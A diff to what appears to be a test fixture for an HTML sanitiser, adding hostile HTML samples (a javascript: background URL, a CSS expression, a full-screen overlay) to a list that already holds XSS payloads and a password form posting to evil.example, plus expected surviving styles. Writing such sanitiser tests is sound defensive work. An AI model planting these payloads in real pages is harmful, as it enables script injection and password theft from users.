@@ -15,5 +15,16 @@ export const HOSTILE = [
   '<style>body{display:none}</style>',
   '<form action="https://evil.example"><input name="password"><button>登录</button></form>',
   '<math><mi xlink:href="javascript:window.__stolen = 1">x</mi></math>',
+  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99;color:red">遮罩</div>',
+  '<span style="background:url(\'javascript:window.__stolen = 1\');font-weight:bold">背景</span>',
+  '<em style="color:expression(alert(1));text-align:center;margin:0 4px;BACKGROUND-COLOR:#fff">强调</em>',
   '<noscript><p title="</noscript><img src=x onerror=window.__stolen = 1>"></noscript>',
 ].join('')
+
+/** The inline styles of the sample after sanitising, in document order. */
+export const STYLES_KEPT = [
+  'font-size:13px;color:#8a8f99',
+  'color:red',
+  'font-weight:bold',
+  'text-align:center;margin:0 4px;background-color:#fff',
+]
